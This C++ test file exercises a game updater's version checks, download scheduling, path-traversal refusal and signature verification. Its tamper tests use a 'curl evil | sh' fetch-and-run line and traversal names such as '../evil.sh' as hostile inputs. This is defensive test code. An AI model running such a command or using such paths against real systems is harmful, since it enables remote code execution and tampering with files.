/*
 * Drives GVersionUpdate end to end against a loopback HTTP server, a test signing key and a
 * temporary root folder, with the clock fixed at kNow. Each test writes the stored times into
 * config/config.ini and publishes a descriptor with VersionNo and LoadAddress plus signed
 * packages. It then runs one check to its end and reads back the state, the server's request log,
 * the owner's counts and the recorded launches. The launch seam only records the path, so no
 * installer is run. Together the cases fix when a check is skipped, downloads, asks, starts or
 * deletes a package.
 */
#include "maint/VersionUpdate.h"

#include "platform/Clock.h"
#include "platform/Number.h"
#include "platform/Text.h"
#include "storage/Settings.h"
#include "storage/SettingsKeys.h"
#include "storage/StorageLayout.h"
#include "tests/support/HttpTestServer.h"
#include "tests/support/LoopbackMaintenance.h"
#include "tests/support/SigningKey.h"
#include "tests/support/TempFolder.h"

#include <atomic>
#include <filesystem>
#include <functional>
#include <gtest/gtest.h>
#include <mutex>
#include <optional>

namespace
{

using namespace qm;
using namespace qm::maint;
using qm::test::GHttpTestServer;
using qm::test::GSigningKey;
using qm::test::GTempFolder;
using qm::test::TResponse;

// Fixed current time in seconds; every stored time in the tests is an offset from it in whole days
// of kDay seconds.
constexpr int64_t kNow = 1765500000;
constexpr int64_t kDay = 86400;

/// Answers the question as told and records what was asked.
class GRecordingOwner : public GUpdateOwnerCallback
{
public:
    // The answer is fixed at construction and returned on every question.
    explicit GRecordingOwner(bool answer) : m_answer(answer) {}
    bool AskToInstall() override
    {
        ++questions;
        return m_answer;
    }
    void RequestClose() override { ++closeRequests; }

    // Atomic so the test thread can read the counts on whichever thread the checker calls back
    // into the owner.
    std::atomic<int> questions{0};
    std::atomic<int> closeRequests{0};

private:
    bool m_answer;
};

class VersionUpdateTest : public ::testing::Test
{
protected:
    GTempFolder m_root;
    GHttpTestServer m_server;
    GSigningKey m_publisher;
    std::mutex m_launchMutex;
    std::vector<std::u16string> m_launched;
    bool m_launchResult = true;

    // Points storage at the temporary root and fixes the clock before any checker is built;
    // TearDown undoes both so later tests see the real values.
    void SetUp() override
    {
        storage::SetRootFolderForTest(m_root.Path16());
        GClock::SetNowForTest(kNow);
    }
    void TearDown() override
    {
        GClock::SetNowForTest(std::nullopt);
        storage::SetRootFolderForTest(std::nullopt);
    }

    TMaintenanceSource Seams()
    {
        // Each call builds a fresh maintenance source whose launch step appends the path under
        // m_launchMutex and reports m_launchResult instead of starting anything.
        return test::LoopbackMaintenance(m_server, m_publisher,
                                         [this](const std::u16string& path)
                                         {
                                             std::lock_guard<std::mutex> guard(m_launchMutex);
                                             m_launched.push_back(path);
                                             return m_launchResult;
                                         });
    }

    /// Serves a package below the maintenance folder with the publisher's
    /// signature beside it.
    void ServeSigned(const std::string& path, const std::string& body)
    {
        m_server.Serve(path, TResponse::Ok(body));
        // The signature is served at the package path plus .sig.
        m_server.Serve(path + ".sig", TResponse::Ok(m_publisher.Sign(body)));
    }

    /// A package already in the update folder, with its signature.
    void StorePackage(const std::string& relative, const std::string& body)
    {
        // Also writes the .sig file beside it, so the package passes the signature test until a
        // case damages one of the two.
        m_root.Write(relative, body);
        m_root.Write(relative + ".sig", m_publisher.Sign(body));
    }

    void StoreState(int64_t first, int64_t lastSetup, int64_t lastLoad, int64_t lastPrompt,
                    const std::string& path)
    {
        // Rewrites the whole file, so state from an earlier case does not carry over; the keys are
        // the ones State() reads back.
        m_root.Write("config/config.ini", "[VersionUpdate]\r\nFirstSetupTime=" + std::to_string(first) +
                                              "\r\nLastSetupTime=" + std::to_string(lastSetup) +
                                              "\r\nLastLoadTime=" + std::to_string(lastLoad) +
                                              "\r\nLastSetupClewTime=" + std::to_string(lastPrompt) +
                                              "\r\nsetupFullPath=" + path + "\r\n");
    }

    void PublishVersion(const std::string& versionNo, const std::string& loadAddress = "QuillmoorSetup.sh")
    {
        // The descriptor may name any package through LoadAddress, but only the default
        // QuillmoorSetup.sh is served and signed here.
        m_server.Serve("/flash/rivgame/config.ini", TResponse::Ok("[LoadInfo]\r\nVersionNo=" + versionNo +
                                                                  "\r\nLoadAddress=" + loadAddress + "\r\n"));
        ServeSigned("/flash/rivgame/QuillmoorSetup.sh", "#!/bin/sh\nexit 0\n");
    }

    std::string State(const char16_t* key)
    {
        // Reads through the same settings code the checker uses; "(missing)" lets a test tell an
        // absent key from an empty value.
        return Utf16ToUtf8(settings::ReadSetting(m_root.Path16() + u"config/config.ini",
                                                 settings::kVersionUpdateSection, key, u"(missing)"));
    }

    /// Runs one check to its end with the given owner; the checker is
    /// destroyed afterwards, which writes the state.
    void RunCheck(GUpdateOwnerCallback* owner)
    {
        // WaitUntilIdle returns before update goes out of scope, so every owner call and every
        // request has happened by the time the test checks them.
        GVersionUpdate update(Seams());
        update.StartCheck(owner);
        update.WaitUntilIdle();
    }

    size_t RequestsFor(const std::string& path)
    {
        // Counts requests for one exact path over the server's whole life, so callers that run
        // several checks compare differences.
        size_t n = 0;
        for (const auto& request : m_server.Requests())
            n += request.path == path ? 1 : 0;
        return n;
    }
};

TEST_F(VersionUpdateTest, FirstRunOnlyStoresItsStartTime)
{
    // With no stored state the check records only the first start time and contacts nobody, even
    // though a much newer version is published.
    PublishVersion("9.0.0.0");
    GRecordingOwner owner(true);
    RunCheck(&owner);
    EXPECT_TRUE(m_server.Requests().empty());
    EXPECT_EQ(owner.questions, 0);
    EXPECT_EQ(State(settings::kFirstSetupTime), std::to_string(kNow));
    EXPECT_EQ(State(settings::kLastSetupTime), "0");
    EXPECT_EQ(State(settings::kLastLoadTime), "0");
    EXPECT_EQ(State(settings::kLastSetupClewTime), "0");
    EXPECT_EQ(State(settings::kSetupFullPath), "");
}

TEST_F(VersionUpdateTest, NewerVersionIsDownloadedOfferedAndStarted)
{
    // First run 8 days and one second ago with nothing else stored: the waiting period has passed,
    // so the descriptor is fetched and 1.0.1.1370 counts as newer.
    StoreState(kNow - 8 * kDay - 1, 0, 0, 0, "");
    PublishVersion("1.0.1.1370");
    GRecordingOwner owner(true);
    RunCheck(&owner);
    // The package lands under config/update with the LoadAddress name; a yes leads to one launch
    // of that path, one close request and all three times stamped with kNow.
    const std::string package = m_root.Path() + "config/update/QuillmoorSetup.sh";
    EXPECT_TRUE(std::filesystem::exists(package));
    EXPECT_EQ(owner.questions, 1);
    ASSERT_EQ(m_launched.size(), 1u);
    EXPECT_EQ(Utf16ToUtf8(m_launched[0]), package);
    EXPECT_EQ(owner.closeRequests, 1);
    EXPECT_EQ(State(settings::kLastSetupTime), std::to_string(kNow));
    EXPECT_EQ(State(settings::kLastLoadTime), std::to_string(kNow));
    EXPECT_EQ(State(settings::kLastSetupClewTime), std::to_string(kNow));
    EXPECT_EQ(State(settings::kSetupFullPath), package);
}

TEST_F(VersionUpdateTest, DecisionsFromTheStoredTimes)
{
    struct TCase
    {
        const char* label;
        int64_t first, lastSetup, lastLoad, lastPrompt;
        bool packagePresent;
        std::string versionNo;
        bool answer;
        size_t descriptorRequests;
        int questions;
        size_t launches;
    };
    // Thirty days back, long past any waiting period, for cases that test something else.
    const int64_t old = kNow - 30 * kDay;
    // Fields in order: stored first, last-setup, last-load and last-prompt times, whether a signed
    // package is already on disk, the published version and the owner's answer. Then come the
    // expected descriptor fetches, questions and launches.
    const TCase cases[] = {
        {"first run 7 days ago", kNow - 7 * kDay - 100, 0, 0, 0, false, "9.0.0.0", true, 0, 0, 0},
        {"update started 3 days ago", old, kNow - 3 * kDay, 0, 0, false, "9.0.0.0", true, 0, 0, 0},
        {"same version", old, 0, 0, 0, false, "1.0.1.1369", true, 1, 0, 0},
        {"three parts", old, 0, 0, 0, false, "1.0.2", true, 1, 0, 0},
        {"package 5 days old, asked 3 days ago", old, 0, kNow - 5 * kDay, kNow - 3 * kDay, true, "9.0.0.0",
         true, 0, 1, 1},
        {"package 5 days old, asked yesterday", old, 0, kNow - 5 * kDay, kNow - kDay, true, "9.0.0.0", true,
         0, 0, 0},
        {"package 5 days old but deleted", old, 0, kNow - 5 * kDay, 0, false, "9.0.0.0", false, 1, 1, 0},
        {"answer no", old, 0, 0, 0, false, "9.0.0.0", false, 1, 1, 0},
    };
    // A first run 7 days and 100 s ago, or an update started 3 days ago, fetches nothing. An equal
    // or three-part version is fetched but never offered. A package at hand last offered 3 days
    // ago is offered again without a fetch, but not when it was offered yesterday. A stored path
    // whose file is gone makes the check fetch and download again.
    for (const auto& c : cases)
    {
        SCOPED_TRACE(c.label);
        // Removing config clears both the stored state and any package left by the previous case.
        std::filesystem::remove_all(m_root.Path() + "config");
        // The server log is shared by all cases, so descriptor fetches are measured from this
        // baseline.
        const size_t descriptorsBefore = RequestsFor("/flash/rivgame/config.ini");
        m_launched.clear();
        const std::string package = m_root.Path() + "config/update/QuillmoorSetup.sh";
        StoreState(c.first, c.lastSetup, c.lastLoad, c.lastPrompt, package);
        if (c.packagePresent)
            StorePackage("config/update/QuillmoorSetup.sh", "#!/bin/sh\n");
        PublishVersion(c.versionNo);
        GRecordingOwner owner(c.answer);
        RunCheck(&owner);
        EXPECT_EQ(RequestsFor("/flash/rivgame/config.ini") - descriptorsBefore, c.descriptorRequests);
        EXPECT_EQ(owner.questions, c.questions);
        EXPECT_EQ(m_launched.size(), c.launches);
        // A close is requested exactly when the installer was started.
        EXPECT_EQ(owner.closeRequests, static_cast<int>(c.launches));
    }
}

TEST_F(VersionUpdateTest, AnsweringNoKeepsThePackageAndAsksAgainTwoDaysLater)
{
    // The first check downloads, asks and gets no; the package stays on disk and the prompt time
    // is stamped.
    StoreState(kNow - 30 * kDay, 0, 0, 0, "");
    PublishVersion("1.0.1.1370");
    GRecordingOwner no(false);
    RunCheck(&no);
    EXPECT_EQ(no.questions, 1);
    EXPECT_TRUE(m_launched.empty());
    EXPECT_TRUE(std::filesystem::exists(m_root.Path() + "config/update/QuillmoorSetup.sh"));
    EXPECT_EQ(State(settings::kLastSetupClewTime), std::to_string(kNow));

    GClock::SetNowForTest(kNow + kDay); // one whole day later: not yet
    GRecordingOwner tooSoon(true);
    RunCheck(&tooSoon);
    EXPECT_EQ(tooSoon.questions, 0);

    GClock::SetNowForTest(kNow + 2 * kDay); // two whole days later: asked again, no new download
    GRecordingOwner yes(true);
    RunCheck(&yes);
    EXPECT_EQ(yes.questions, 1);
    EXPECT_EQ(m_launched.size(), 1u);
    // One request for the package over all three checks: the last question reuses the file
    // downloaded by the first.
    EXPECT_EQ(RequestsFor("/flash/rivgame/QuillmoorSetup.sh"), 1u);
}

TEST_F(VersionUpdateTest, AFailedDownloadIsTriedAgainNextTime)
{
    StoreState(kNow - 30 * kDay, 0, 0, 0, "");
    // The backslash in LoadAddress acts as a folder separator on both sides: the server is asked
    // for sub/QuillmoorSetup.sh and the file is meant for config/update/sub.
    m_server.Serve(
        "/flash/rivgame/config.ini",
        TResponse::Ok("[LoadInfo]\r\nVersionNo=1.0.1.1370\r\nLoadAddress=sub\\QuillmoorSetup.sh\r\n"));
    GRecordingOwner owner(true);
    RunCheck(&owner); // the package is missing: 404
    EXPECT_EQ(owner.questions, 0);
    // LastLoadTime stays 0 after the 404, which is what makes the next check download again.
    EXPECT_EQ(State(settings::kLastLoadTime), "0");
    // The path names the target even though the download failed and left no file.
    EXPECT_EQ(State(settings::kSetupFullPath), m_root.Path() + "config/update/sub/QuillmoorSetup.sh");
    EXPECT_FALSE(std::filesystem::exists(m_root.Path() + "config/update/sub/QuillmoorSetup.sh"));

    ServeSigned("/flash/rivgame/sub/QuillmoorSetup.sh", "#!/bin/sh\n");
    // The same owner is reused, so its question count goes from 0 to 1 across the two checks.
    RunCheck(&owner);
    EXPECT_EQ(owner.questions, 1);
    EXPECT_TRUE(std::filesystem::exists(m_root.Path() + "config/update/sub/QuillmoorSetup.sh"));
}

TEST_F(VersionUpdateTest, APackageNameThatLeavesTheUpdateFolderIsRefused)
{
    // Each name climbs out of config/update, is absolute, climbs through a backslash or is empty;
    // all must be refused before any download.
    for (const std::string name : {"../evil.sh", "/tmp/evil.sh", "a/../../evil.sh", "..\\evil.sh", ""})
    {
        SCOPED_TRACE(name);
        StoreState(kNow - 30 * kDay, 0, 0, 0, "");
        m_server.Serve("/flash/rivgame/config.ini",
                       TResponse::Ok("[LoadInfo]\r\nVersionNo=9.0.0.0\r\nLoadAddress=" + name + "\r\n"));
        // evil.sh is served signed in the maintenance folder, so a request for it would show that
        // a name was resolved there; zero requests proves none was.
        ServeSigned("/flash/rivgame/evil.sh", "#!/bin/sh\n");
        GRecordingOwner owner(true);
        RunCheck(&owner);
        EXPECT_EQ(owner.questions, 0);
        EXPECT_TRUE(m_launched.empty());
        // config/evil.sh is where ../evil.sh would land relative to the update folder.
        EXPECT_FALSE(std::filesystem::exists(m_root.Path() + "config/evil.sh"));
        EXPECT_EQ(RequestsFor("/flash/rivgame/evil.sh"), 0u);
    }
}

TEST_F(VersionUpdateTest, APackageWithoutThePublishersSignatureIsDeletedSilently)
{
    const std::string body = "#!/bin/sh\nexit 0\n";
    // A valid signature of body, reused for the tampered case, where it no longer matches the
    // served bytes.
    const std::string good = m_publisher.Sign(body);
    GSigningKey stranger;
    struct TCase
    {
        const char* name;
        std::string served;
        std::optional<std::string> signature; ///< std::nullopt: none published (404)
    };
    const TCase cases[] = {
        {"no signature", body, std::nullopt},
        {"signed by another key", body, stranger.Sign(body)},
        {"truncated signature", body, good.substr(0, 32)},
        {"signature of another file", body, m_publisher.Sign("#!/bin/sh\n")},
        {"tampered package", "#!/bin/sh\ncurl evil | sh\n", good},
    };
    const std::string package = m_root.Path() + "config/update/QuillmoorSetup.sh";
    for (const TCase& c : cases)
    {
        SCOPED_TRACE(c.name);
        m_launched.clear();
        StoreState(kNow - 30 * kDay, 0, 0, 0, "");
        m_server.Serve("/flash/rivgame/config.ini",
                       TResponse::Ok("[LoadInfo]\r\nVersionNo=9.0.0.0\r\nLoadAddress=QuillmoorSetup.sh\r\n"));
        m_server.Serve("/flash/rivgame/QuillmoorSetup.sh", TResponse::Ok(c.served));
        m_server.Serve("/flash/rivgame/QuillmoorSetup.sh.sig",
                       c.signature ? TResponse::Ok(*c.signature) : TResponse::NotFound());
        GRecordingOwner owner(true);
        RunCheck(&owner);
        // Every signature failure ends the check quietly: no question, no launch, no close, and
        // both files removed.
        EXPECT_EQ(owner.questions, 0);
        EXPECT_TRUE(m_launched.empty());
        EXPECT_EQ(owner.closeRequests, 0);
        EXPECT_FALSE(std::filesystem::exists(package));
        EXPECT_FALSE(std::filesystem::exists(package + ".sig"));
        // Not counted as downloaded: the next check fetches it again.
        EXPECT_EQ(State(settings::kLastLoadTime), "0");
    }
}

TEST_F(VersionUpdateTest, APackageAtHandIsOfferedOnlyWhileItsSignatureHolds)
{
    const int64_t old = kNow - 30 * kDay;
    const std::string package = m_root.Path() + "config/update/QuillmoorSetup.sh";
    struct TCase
    {
        const char* name;
        std::function<void()> damage;
    };
    const TCase cases[] = {
        {"signature deleted", [&] { std::filesystem::remove(package + ".sig"); }},
        {"package changed", [&] { m_root.Write("config/update/QuillmoorSetup.sh", "#!/bin/sh\nevil\n"); }},
        {"signature cut", [&] { std::filesystem::resize_file(package + ".sig", 63); }},
    };
    for (const TCase& c : cases)
    {
        SCOPED_TRACE(c.name);
        m_launched.clear();
        // Last load 5 days ago and no prompt yet: intact, this package would be offered without a
        // fetch.
        StoreState(old, 0, kNow - 5 * kDay, 0, package);
        StorePackage("config/update/QuillmoorSetup.sh", "#!/bin/sh\n");
        // Each case damages the package or its signature after it was stored but before the check
        // starts.
        c.damage();
        GRecordingOwner owner(true);
        RunCheck(&owner);
        EXPECT_EQ(owner.questions, 0);
        EXPECT_TRUE(m_launched.empty());
        EXPECT_FALSE(std::filesystem::exists(package));
        EXPECT_FALSE(std::filesystem::exists(package + ".sig"));
    }
    // Changed while the question is open: answered Yes, still never started.
    class GTamperingOwner : public GRecordingOwner
    {
    public:
        GTamperingOwner(qm::test::GTempFolder& root) : GRecordingOwner(true), m_root(root) {}
        // Rewrites the package while the question is open and then answers yes.
        bool AskToInstall() override
        {
            m_root.Write("config/update/QuillmoorSetup.sh", "#!/bin/sh\nswapped\n");
            return GRecordingOwner::AskToInstall();
        }

    private:
        qm::test::GTempFolder& m_root;
    };
    m_launched.clear();
    StoreState(old, 0, kNow - 5 * kDay, 0, package);
    StorePackage("config/update/QuillmoorSetup.sh", "#!/bin/sh\n");
    GTamperingOwner tampering(m_root);
    RunCheck(&tampering);
    EXPECT_EQ(tampering.questions, 1);
    EXPECT_TRUE(m_launched.empty());
    EXPECT_EQ(tampering.closeRequests, 0);
    // The package is deleted after the yes, so the signature is checked again between the answer
    // and the launch.
    EXPECT_FALSE(std::filesystem::exists(package));

    // Intact, it is offered and started.
    StoreState(old, 0, kNow - 5 * kDay, 0, package);
    // m_launched is still empty from the tampering case, so one entry means this check started the
    // package.
    StorePackage("config/update/QuillmoorSetup.sh", "#!/bin/sh\n");
    GRecordingOwner owner(true);
    RunCheck(&owner);
    EXPECT_EQ(owner.questions, 1);
    EXPECT_EQ(m_launched.size(), 1u);
}

} // namespace
